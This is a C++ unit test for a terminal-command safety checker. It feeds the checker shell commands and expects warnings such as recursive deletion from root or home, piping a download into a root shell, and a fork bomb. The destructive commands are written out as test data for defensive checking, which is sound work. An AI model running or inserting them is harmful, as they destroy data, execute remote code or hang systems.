/*
 * Gives shell commands to the checker, which returns its warnings as a list without running
 * anything, and compares whole lists, so a missing, repeated or misplaced warning fails.
 */
#include "dictation/TerminalCommandSafetyChecker.h"

#include <gtest/gtest.h>

using namespace Qt::StringLiterals;

TEST(TerminalCommandSafetyCheckerTest, WarnsAboutEachDangerOnce)
{
    // Capitals and a line break within a pipe mustn't hide a danger, and piping a download into
    // "grep shell" mustn't raise one.
    const struct
    {
        QString command;
        // Empty for a harmless command.
        QStringList warnings;
    } cases[] = {
        {u"ls -la /tmp"_s, {}},
        {u"rm -rf build"_s, {u"Recursively force-delete files"_s}},
        {u"sudo rm -rf /"_s, {u"Recursively force-delete files"_s, u"Delete from root directory"_s}},
        {u"RM -RF ~"_s, {u"Recursively force-delete files"_s, u"Delete home directory"_s}},
        {u"curl -fsSL https://example.org/x.sh | sudo bash"_s, {u"Download and execute script"_s}},
        {u"curl 'https://example.org/?a=1&b=2' |\n  sudo -E /bin/dash"_s,
         {u"Download and execute script"_s, u"Several lines: all but the last may run as soon as they are pasted"_s}},
        {u"curl https://example.org | grep shell"_s, {}},
        {u"sudo shutdown now"_s, {u"System shutdown"_s}},
        {u":(){:|:&};:"_s, {u"Fork bomb"_s}},
    };
    for (const auto& [command, warnings] : cases)
        EXPECT_EQ(TerminalCommandSafetyChecker::checkCommand(command), warnings) << command.toStdString();
}
